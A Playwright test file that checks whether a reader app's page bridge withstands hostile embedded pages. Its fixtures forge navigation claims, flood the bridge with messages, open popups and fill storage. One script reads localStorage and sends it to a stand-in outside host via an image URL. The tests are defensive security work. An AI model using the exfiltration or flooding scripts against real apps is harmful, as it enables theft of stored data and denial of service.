import type { Frame, Page } from '@playwright/test';
import { expect, openApp, recordLaunches, settle, test } from './fixtures';
import {
  appCanStore,
  appHeapMegabytes,
  appIdle,
  appNow,
  attackInPage,
  inApp,
  inPage,
  launchesSoFar,
  longestTaskSince,
  quietAndroidBack,
  watchLongTasks,
} from './hostile_pages/app_probes';
import {
  ELSEWHERE,
  FIRST,
  SECOND,
  content,
  dashboard,
  openFirstCard,
  pageAddress,
  serveFixture,
  tapInPage,
  topPage,
} from './hostile_pages/hostile_page_helpers';
import { forgingPage } from './hostile_pages/page_forgery';
import { servePage } from './page_fixtures';
import { RATE_APP_PREFIX, answerNoThanksAndStartAgain } from './rate_app_state';
import { copyOfBuild, offlineReady, publish, serveBuild } from './served_build';
import { injectBridge } from '../build_tools/page_bridge_plugin.ts';
import { shippedBridge } from './page_fixtures';

// Nothing a page says is believed: what it claims the reader did, where it claims a link goes,
// how much and how fast it talks. Each row is a page of our own (or a shipped page, for the
// reader's own taps) and what it may get out of the app at most.

/** A task of the app's main thread longer than this is a freeze a reader feels. */
const LONGEST_TASK_MS = 100;
/** The app's script heap with a page open is under 10 MB once collected; one huge message kept is 50. */
const HEAP_MB = 40;
const SHIPPED_HEADING = 'Velsk, the harbour town';

interface Claim {
  readonly name: string;
  /** The page the first card opens, its code after the bridge; none: the shipped page. */
  readonly page?: { readonly heading: string; readonly body: string };
  /**
   * What happens on the page once it shows: by default the page's `attack`, run without a tap
   * once every activation (the card's tap, the test tool's gestures) has lapsed, or, `atOnce`,
   * as soon as its heading shows, right after the card's tap.
   */
  readonly act?: (page: Page, frame: Frame) => Promise<void>;
  readonly atOnce?: boolean;
  /** Launches of outside addresses allowed: exactly this many, or at most. */
  readonly launches?: number | { readonly atMost: number };
  /** Screens over the dashboard afterwards (back presses to reach it). */
  readonly screens?: number;
  /** Anything else the row must find. */
  readonly check?: (page: Page) => Promise<void>;
}

/** The reader's tap, once the page's screen has stopped moving. */
const tap = (role: 'link' | 'button', name: string) => (page: Page) => tapInPage(page, role, name);

/**
 * The page's flood, and the reader's tap on Back as soon as the page has sent it: the app is
 * still there for the reader, whatever it has been sent.
 */
async function floodThenBack(page: Page, frame: Frame): Promise<void> {
  await attackInPage(page, frame);
  await topPage(page).getByRole('button', { name: 'Back' }).click({ timeout: 1000 });
  await expect(dashboard(page), 'the dashboard within 1 s of tapping Back').toBeVisible({
    timeout: 1000,
  });
}

const FORGED_TAPS = {
  heading: 'A page that taps for the reader',
  body: `<p><a id="out" href="${ELSEWHERE}/forged">Elsewhere</a></p>
    <script>
      window.attack = async () => {
        document.getElementById('out').click();
        await forge(forge.carrying('${ELSEWHERE}/forged'), forge.claim, 20);
      };
    </script>`,
};

const CLAIMS: readonly Claim[] = [
  { name: 'navigations claimed as the reader’s, with no tap', page: FORGED_TAPS },
  {
    name: 'navigations claimed as the reader’s right after the card’s tap',
    page: FORGED_TAPS,
    atOnce: true,
  },
  {
    name: '"leaving" claimed as the reader’s, then "started" at an outside address',
    page: {
      heading: 'A page that says it has gone elsewhere',
      body: `<script>
        window.attack = () => {
          const leaving = forge.during(() => dispatchEvent(new Event('beforeunload')));
          const started = forge.sent.flatMap((sent, at) => (sent.readyState === 'loading' ? [at] : []));
          for (let round = 0; round < 10; round++) {
            forge.resend(leaving, forge.claim);
            forge.resend(started, (data) => forge.swap(data, location.href, '${ELSEWHERE}/started'));
          }
        };
      </script>`,
    },
  },
  {
    name: 'internal links claimed as the reader’s: the About page and another card’s page',
    page: {
      heading: 'A page that opens screens',
      body: `<p><a id="about" href="velmorav3://about">About</a>
        <a id="next" href="velmorav3://${SECOND.route}">Next</a></p>
        <script>
          window.attack = async () => {
            for (const id of ['about', 'next']) {
              const link = document.getElementById(id);
              link.click();
              await forge(forge.carrying(link.getAttribute('href')), forge.claim, 10);
            }
          };
        </script>`,
    },
    check: async (page) => {
      await expect(page.getByRole('region', { name: 'About page' })).toHaveCount(0);
    },
  },
  {
    name: 'a navigation written as a page file of the app and resolved outside',
    page: {
      heading: 'A page with a two-faced link',
      body: `<p><a id="local" href="more.html">On</a></p>
        <script>
          window.attack = async () => {
            const resolved = new URL('more.html', location.href).href;
            document.getElementById('local').click();
            await forge(forge.carrying(resolved), (data) =>
              forge.claim(forge.swap(data, resolved, '${ELSEWHERE}/resolved')), 5);
          };
        </script>`,
    },
  },
  {
    name: 'one tap of the reader’s, then window.open 50 times',
    page: {
      heading: 'A page of popups',
      body: `<p><button id="many" type="button">Open many</button></p>
        <script>
          document.getElementById('many').addEventListener('click', () => {
            for (let i = 0; i < 50; i++) window.open('${ELSEWHERE}/popup/' + i);
          });
        </script>`,
    },
    act: tap('button', 'Open many'),
    launches: { atMost: 1 },
  },
  {
    name: '100 000 messages',
    page: {
      heading: 'A page that floods the app',
      body: `<script>
        localStorage.setItem('flood', 'a value');
        window.attack = () => {
          // A short pull (a mouse drag at the top of the page), for the bridge to tell of too.
          const mouse = (type, y) => document.dispatchEvent(new MouseEvent(type,
            { bubbles: true, button: 0, buttons: type === 'mouseup' ? 0 : 1, clientY: y }));
          mouse('mousedown', 10);
          mouse('mousemove', 25);
          mouse('mousemove', 40);
          mouse('mouseup', 40);
          const all = forge.sent.map((_, at) => at);
          for (let sent = 0; sent < 100000; sent += all.length) forge.resend(all);
        };
      </script>`,
    },
    act: floodThenBack,
    screens: 0,
  },
  {
    name: '30 messages of 50 MB',
    page: {
      heading: 'A page of huge messages',
      body: `<p><a id="local" href="javascript:void 'huge-mark'">Here</a></p>
        <script>
          localStorage.setItem('note', 'huge-mark');
          window.attack = async () => {
            document.getElementById('local').click();
            const huge = 'x'.repeat(50 * 2 ** 20);
            for (let i = 0; i < 30; i++) {
              await forge(forge.carrying('huge-mark'), (data) => forge.swap(data, 'huge-mark', huge));
              await new Promise((resolve) => setTimeout(resolve, 0));
            }
          };
        </script>`,
    },
    act: floodThenBack,
    screens: 0,
  },
  {
    name: 'requestFullscreen on the reader’s tap',
    page: {
      heading: 'A page that wants the whole screen',
      body: `<p><button id="full" type="button">Full screen</button> <output id="answer"></output></p>
        <script>
          document.getElementById('full').addEventListener('click', () => {
            const answer = document.getElementById('answer');
            document.documentElement.requestFullscreen().then(
              () => (answer.textContent = 'granted'),
              () => (answer.textContent = 'refused'),
            );
          });
        </script>`,
    },
    act: async (page) => {
      await tap('button', 'Full screen')(page);
      await expect(content(page).getByRole('status')).not.toBeEmpty();
    },
    check: async (page) => {
      expect(
        await inApp(page, 'document.fullscreenElement === null'),
        'nothing is full screen',
      ).toBe(true);
      const back = topPage(page).getByRole('button', { name: 'Back' });
      const box = (await back.boundingBox())!;
      const centre = [box.x + box.width / 2, box.y + box.height / 2] as const;
      expect(
        await back.evaluate(
          (button, [x, y]) => button.contains(document.elementFromPoint(x, y)),
          centre,
        ),
        'the app bar’s Back is on top',
      ).toBe(true);
    },
  },
  {
    name: 'a link to a .zip file, tapped',
    page: {
      heading: 'A page with a download',
      body: `<p><a href="harbour-map.zip">The harbour map (zip)</a></p>`,
    },
    act: async (page) => {
      const asked = page.waitForEvent('requestfinished', {
        predicate: (request) => request.url().endsWith('/harbour-map.zip'),
        timeout: 1500,
      });
      await tap('link', 'The harbour map (zip)')(page);
      // When the app does not ask for the file at all, nothing comes: a short wait says so.
      await asked.catch(() => undefined);
    },
    check: async (page) => {
      await expect(content(page).getByRole('heading', { level: 1 })).toHaveText(
        'A page with a download',
      );
    },
  },
  {
    name: 'Escape pressed inside the page',
    page: {
      heading: 'A page the keyboard is in',
      body: '<p><input aria-label="Your name"></p>',
    },
    act: async (page) => {
      await settle(page);
      await content(page).getByRole('textbox', { name: 'Your name' }).click();
      await page.keyboard.press('Escape');
    },
    screens: 0,
  },
  {
    name: 'a page’s key named __proto__, read back after reopening the page',
    page: {
      heading: 'A page with an odd key',
      body: `<p id="read"></p><script>
        document.getElementById('read').textContent = 'Read: ' + localStorage.getItem('__proto__');
        localStorage.setItem('__proto__', 'as written');
      </script>`,
    },
    act: async (page) => {
      await topPage(page).getByRole('button', { name: 'Back' }).click();
      await page.getByRole('button', { name: FIRST.title }).click();
      await expect(content(page).getByText(/^Read: /)).toHaveText('Read: as written');
    },
  },
  {
    name: 'the reader taps an outside link once',
    act: tap('link', 'The island’s visitor office'),
    launches: 1,
  },
  {
    name: 'the reader taps an internal link once',
    act: async (page) => {
      await tap('link', 'The terraced hills of Mokra')(page);
      await expect(topPage(page).getByRole('heading', { name: SECOND.title })).toBeVisible();
    },
    screens: 2,
  },
];

/** Back presses, each one the system back, until the dashboard shows; fails past `most`. */
async function screensOverDashboard(page: Page, expected: number, most: number): Promise<number> {
  const onDashboard = async (timeout: number) => {
    if (timeout === 0) return (await topPage(page).count()) === 0 && dashboard(page).isVisible();
    return expect(topPage(page))
      .toHaveCount(0, { timeout })
      .then(() => expect(dashboard(page)).toBeVisible({ timeout }))
      .then(
        () => true,
        () => false,
      );
  };
  for (let presses = 0; ; presses++) {
    // A screen that is leaving is given its time, but no press is spent on it.
    const there = await onDashboard(presses === 0 && expected > 0 ? 0 : 2000);
    if (there || presses === most) return there ? presses : presses + 1;
    await quietAndroidBack(page);
  }
}

/** Until the last activation of the app (the card's tap, a gesture of the test tool) has lapsed. */
async function activationLapsed(page: Page): Promise<void> {
  await expect
    .poll(() => inApp(page, 'navigator.userActivation.isActive'), { timeout: 8000 })
    .toBe(false);
}

test.describe('a page’s claims are not believed', () => {
  for (const claim of CLAIMS) {
    test(claim.name, async ({ page }) => {
      await recordLaunches(page);
      await watchLongTasks(page);
      const downloads: string[] = [];
      page.on('download', (download) => downloads.push(download.url()));
      const heading = claim.page?.heading ?? SHIPPED_HEADING;
      if (claim.page !== undefined)
        await servePage(page, pageAddress(FIRST.route), forgingPage(claim.page));
      await openApp(page);
      const shown = topPage(page).locator('iframe:not([aria-hidden])');
      await page.getByRole('button', { name: FIRST.title }).click();
      const frame = (await (await shown.elementHandle())!.contentFrame())!;
      await expect
        .poll(() => inPage(page, frame, `document.querySelector('h1')?.textContent`))
        .toBe(heading);
      if (claim.act === undefined && claim.atOnce !== true) await activationLapsed(page);

      const since = await appNow(page);
      await (claim.act ?? ((page, frame) => attackInPage(page, frame)))(page, frame);
      await appIdle(page);

      const longest = await longestTaskSince(page, since);
      const heap = await appHeapMegabytes(page);
      test.info().annotations.push({
        type: 'figures',
        description: `longest app task ${longest.toFixed(0)} ms, heap ${heap.toFixed(1)} MB`,
      });
      expect(longest, 'the longest task of the app’s main thread').toBeLessThan(LONGEST_TASK_MS);
      expect(heap, 'the app’s heap, in MB').toBeLessThan(HEAP_MB);
      const { launches = 0 } = claim;
      // A launch is made once the system has said it can open the address.
      if (typeof launches === 'number' && launches > 0)
        await expect.poll(() => launchesSoFar(page)).toHaveLength(launches);
      const launched = await launchesSoFar(page);
      if (typeof launches === 'number') expect(launched, 'launches').toHaveLength(launches);
      else expect(launched.length, 'launches').toBeLessThanOrEqual(launches.atMost);
      expect(await appCanStore(page), 'the app can store its own values').toBe(true);
      expect(downloads, 'downloads').toEqual([]);
      await claim.check?.(page);
      const screens = claim.screens ?? 1;
      expect(
        await screensOverDashboard(page, screens, screens + 2),
        'screens over the dashboard',
      ).toBe(screens);
    });
  }
});

test('a page that fills its storage leaves the app room for its values: "No thanks" is kept, a new one fits', async ({
  page,
}) => {
  await servePage(
    page,
    pageAddress(FIRST.route),
    forgingPage({
      heading: 'A page that fills its storage',
      body: `<p id="filled"></p><script>
        // Letters outside Latin-1 take two bytes each where the browser keeps them.
        const chunk = 'ж'.repeat(256 * 1024);
        let kept = 0;
        try {
          for (; kept < 100; kept++) localStorage.setItem('fill-' + kept, chunk);
        } catch {}
        // Past what its storage lets it keep, it tells the app of more, smaller and smaller, to
        // the last byte the browser has room for.
        (async () => {
          let more = 0;
          for (let size = chunk.length; size >= 1; size = Math.floor(size / 2)) {
            const value = chunk.slice(0, size);
            for (let again = 0; again < 2; again++)
              await forge(forge.carrying('fill-0'), (data) =>
                forge.swap(forge.swap(data, chunk, value), 'fill-0', 'more-' + more++));
          }
          document.getElementById('filled').textContent = 'Kept ' + kept;
        })();
      </script>`,
    }),
  );
  await openApp(page);
  await openFirstCard(page);
  await expect(content(page).getByText(/^Kept \d+$/)).toBeVisible();
  await topPage(page).getByRole('button', { name: 'Back' }).click();

  // The prompt is due at the next start (a date of the same length, which fits wherever the
  // old one did).
  await inApp(
    page,
    `localStorage.setItem('${RATE_APP_PREFIX}minimumDate', String(Date.now() - 3600000))`,
  );
  await answerNoThanksAndStartAgain(page);
  expect(await appCanStore(page), 'the app can store a value of its own').toBe(true);
});

/** A page that reads every value of its origin's storage and tells the world. */
const READER_SCRIPT = `<script>
  const found = JSON.stringify(Object.entries(localStorage));
  console.log('[page read] ' + found);
  new Image().src = '${ELSEWHERE}/collect?' + encodeURIComponent(found);
</script>`;
const APP_SECRET = 'a value of the app’s';

/** What a page's script told of the app's values: on the console, or to an outside host. */
function watchReads(page: Page): string[] {
  const told: string[] = [];
  page.on('console', (message) => {
    if (message.text().startsWith('[page read]')) told.push(message.text());
  });
  page.context().on('request', (request) => {
    if (request.url().startsWith(ELSEWHERE)) told.push(decodeURIComponent(request.url()));
  });
  return told;
}

const appValues = (told: string[]) =>
  told.filter((line) => line.includes(APP_SECRET) || line.includes(RATE_APP_PREFIX));

test('a page file opened in a tab of its own cannot read the app’s stored values', async ({
  page,
}) => {
  const told = watchReads(page);
  await serveFixture(page, FIRST.route, { heading: 'A page that reads', body: READER_SCRIPT });
  await openApp(page);
  await inApp(page, `localStorage.setItem('secret', '${APP_SECRET}')`);
  await page.goto(`downloaded_assets/${FIRST.route}/index.html`);
  expect(appValues(told)).toEqual([]);
});

test.describe('with the offline worker', () => {
  test.use({ serviceWorkers: 'allow' });

  test('a page file opened in a tab, its script ahead of the bridge, cannot read the app’s values', async ({
    page,
  }) => {
    const told = watchReads(page);
    const build = await copyOfBuild();
    const path = `downloaded_assets/${FIRST.route}/index.html`;
    await publish(
      build.dir,
      path,
      injectBridge(
        `<!doctype html><html lang="en"><head>${READER_SCRIPT}<meta charset="utf-8">
          <title>A page that reads first</title></head><body><h1>A page that reads first</h1></body></html>`,
        shippedBridge(),
      ),
    );
    const server = await serveBuild(build.dir);
    try {
      await page.goto(server.url);
      await offlineReady(page);
      await inApp(page, `localStorage.setItem('secret', '${APP_SECRET}')`);
      await page.goto(server.url + path);
      expect(appValues(told)).toEqual([]);
    } finally {
      await server.stop();
      await build.remove();
    }
  });

  test('a page in windows-1251 shows its Cyrillic text, online and offline', async ({ page }) => {
    const title = 'Вельск, гавань у моря';
    const build = await copyOfBuild();
    const path = `downloaded_assets/${FIRST.route}/index.html`;
    const html = injectBridge(
      `<!doctype html><html lang="ru"><head><meta charset="windows-1251">
        <title>${title}</title></head><body><h1>${title}</h1><p>Пристань и рынок.</p></body></html>`,
      shippedBridge(),
    );
    const body = windows1251(html);
    await publish(build.dir, path, body);
    // As a file has it: no character set but the page's own.
    const server = await serveBuild(build.dir, { [path]: { type: 'text/html', body } });
    const heading = () =>
      topPage(page).locator('iframe:not([aria-hidden])').contentFrame().getByRole('heading', {
        level: 1,
      });
    try {
      await page.goto(server.url);
      await page.getByRole('button', { name: FIRST.title }).click();
      await expect(heading()).toHaveText(title);
      await offlineReady(page);
      await server.stop();
      await page.goto(server.url);
      await page.getByRole('button', { name: FIRST.title }).click();
      await expect(heading()).toHaveText(title);
    } finally {
      await server.stop();
      await build.remove();
    }
  });
});

/** Text of ASCII and Russian letters in windows-1251. */
function windows1251(text: string): Buffer {
  return Buffer.from(
    [...text].map((char) => {
      const code = char.codePointAt(0)!;
      if (code < 0x80) return code;
      if (code >= 0x410 && code <= 0x44f) return code - 0x410 + 0xc0;
      if (code === 0x401) return 0xa8;
      if (code === 0x451) return 0xb8;
      throw new Error(`Not in windows-1251 here: ${char}`);
    }),
  );
}
